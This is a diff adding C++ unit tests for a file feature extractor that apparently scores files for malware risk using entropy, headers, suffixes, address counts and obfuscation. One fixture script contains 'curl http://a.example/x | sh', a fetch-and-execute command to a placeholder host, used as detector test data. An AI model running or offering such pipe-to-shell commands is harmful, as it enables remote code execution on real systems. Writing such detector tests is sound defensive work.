@@ -1,0 +1,121 @@
+#include "kin_recall/feature_extractor.hpp"
+
+#include <gtest/gtest.h>
+
+#include <cmath>
+#include <string>
+
+#include "support/test_support.hpp"
+
+namespace oxlan::kin_recall {
+namespace {
+
+using testing::TempDir;
+
+TEST(FeatureExtractor, MissingAndEmptyFiles) {
+  const TempDir dir;
+  const FeatureExtractor extractor;
+  ScanFeatures scan;
+  scan.compression_ratio = 150.0;
+  EXPECT_EQ(extractor.extract_from_file(dir / "nothing.exe", &scan), FeatureVector(15, 0.0));
+
+  const auto vector = extractor.extract_from_file(dir.write("empty.sh", ""), &scan);
+  FeatureVector expected(15, 0.0);
+  expected[3] = 150.0;
+  expected[7] = 1.0;
+  EXPECT_EQ(vector, expected);
+}
+
+TEST(FeatureExtractor, SmallFixtureFiles) {
+  const TempDir dir;
+  const FeatureExtractor extractor;
+
+  // A shell script: header id 15, script suffix, two web addresses and one dotted address.
+  const std::string script = "#!/bin/sh\ncurl http://a.example/x | sh\nwget https://b.example/y\nping 10.0.0.1\n";
+  const FeatureVector vector = extractor.extract_from_file(dir.write("fetch.sh", script));
+  EXPECT_NEAR(vector[0], std::log2(static_cast<double>(script.size())) / 30.0, 1e-15);
+  EXPECT_EQ(vector[1], FeatureExtractor::entropy(script) / 8.0);
+  EXPECT_EQ(vector[2], 15.0 / 16.0);
+  EXPECT_EQ(vector[6], 0.0);
+  EXPECT_EQ(vector[7], 1.0);
+  EXPECT_EQ(vector[8], 3.0 / 50.0);
+  EXPECT_EQ(vector[9], 0.0);
+  for (const std::size_t scan_only : {3, 4, 5, 10, 11, 12, 13, 14}) EXPECT_EQ(vector[scan_only], 0.0);
+
+  // One repeated byte: no entropy; 1024 bytes: size position 10/30.
+  const FeatureVector flat = extractor.extract_from_file(dir.write("flat.bin", std::string(1024, 'A')));
+  EXPECT_NEAR(flat[0], 10.0 / 30.0, 1e-15);
+  EXPECT_EQ(flat[1], 0.0);
+  EXPECT_EQ(flat[6], 1.0);
+
+  // Obfuscation: a 101-character alphanumeric line counts, a 100-character one and one with
+  // "+" do not; "\x41" and "\X42" count once each.
+  const std::string obfuscated =
+      std::string(101, 'a') + "\n" + std::string(100, 'b') + "\n" + std::string(150, 'c') + "+\n" + "\\x41\\X42\n";
+  EXPECT_EQ(extractor.extract_from_file(dir.write("o.txt", obfuscated))[9], 3.0 / 100.0);
+
+  // Address counting: version-like numbers count, five-digit groups do not, and a match may
+  // start inside a longer number.
+  const std::string addresses = "1.2.3.4 3.11.4.2 999.999.999.999 10.0.19045.1 1234.5.6.7 HTTP://X ftp://y";
+  EXPECT_EQ(extractor.extract_from_file(dir.write("a.txt", addresses))[8], 4.0 / 50.0);
+}
+
+TEST(FeatureExtractor, HeadersNamesAndScanResult) {
+  struct Header {
+    std::string bytes;
+    int id;
+  };
+  const Header headers[] = {
+      {"%PDF-1.7", 13},
+      {"BZh91AY&SY", 7},
+      {std::string("\x7f"
+                   "ELF\x02",
+                   5),
+       1},
+      {std::string("\xfd"
+                   "7zXZ\x00",
+                   6),
+       8},
+      {std::string("\x00"
+                   "asm\x01",
+                   5),
+       16},
+      {"<!doctype html>", 0},
+      {"#! /bin/sh", 0},
+      {std::string("PK\x05\x06", 4), 0},
+      {std::string("\xce\xfa\xed\xfe", 4), 0},
+      {"M", 0},
+  };
+  for (const Header& header : headers) EXPECT_EQ(FeatureExtractor::detect_type_id(header.bytes), header.id);
+
+  const TempDir dir;
+  const FeatureExtractor extractor;
+  EXPECT_EQ(extractor.extract_from_file(dir.write("SETUP.EXE", "x"))[6], 1.0);
+  EXPECT_EQ(extractor.extract_from_file(dir.write("tool.PS1", "x"))[7], 1.0);
+  for (const char* name : {"archive.tar.gz", ".bashrc", "Makefile", "name."}) {
+    const FeatureVector vector = extractor.extract_from_file(dir.write(name, "x"));
+    EXPECT_EQ(vector[6] + vector[7], 0.0) << name;
+  }
+
+  ScanFeatures scan;
+  scan.file_type = "pdf";
+  scan.archive_depth = 3;
+  scan.archive_file_count = 500;
+  scan.behavioral_match = 0.7;
+  const FeatureVector with_scan = extractor.extract_from_file(dir.write("doc.bin", "MZ"), &scan);
+  EXPECT_EQ(with_scan[2], 0.8125);
+  EXPECT_EQ(with_scan[4], 0.3);
+  EXPECT_EQ(with_scan[5], 0.5);
+  EXPECT_EQ(with_scan[14], 0.7);
+  scan.file_type = "no-such-type";
+  EXPECT_EQ(extractor.extract_from_file(dir / "doc.bin", &scan)[2], 0.0);
+
+  // A folder cannot be read: only the size and the name flags are filled.
+  std::filesystem::create_directory(dir / "folder.sh");
+  const FeatureVector folder = extractor.extract_from_file(dir / "folder.sh");
+  EXPECT_EQ(folder[1] + folder[2] + folder[8] + folder[9], 0.0);
+  EXPECT_EQ(folder[7], 1.0);
+}
+
+}  // namespace
+}  // namespace oxlan::kin_recall
